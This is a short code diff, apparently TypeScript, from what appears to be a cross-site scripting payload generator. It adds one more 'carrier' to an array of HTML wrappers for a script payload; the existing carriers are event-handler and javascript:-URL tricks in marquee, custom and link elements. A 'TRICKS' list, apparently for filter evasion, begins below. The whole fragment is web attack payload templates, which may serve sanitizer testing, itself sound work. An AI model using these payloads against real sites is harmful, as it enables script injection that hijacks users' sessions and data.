@@ -51,6 +51,7 @@ const CARRIERS: Array<(a: string) => string> = [
   (a) => `<marquee onstart=${a}>x</marquee>`,
   (a) => `<xss id=x tabindex=1 onfocusin=${a}></xss>`,
   (a) => `<link rel=stylesheet href="javascript:${a}">`,
+  (a) => `<p style="background-image:url(javascript:${a})">tap</p>`,
 ];
 
 const TRICKS: Array<(s: string) => string> = [
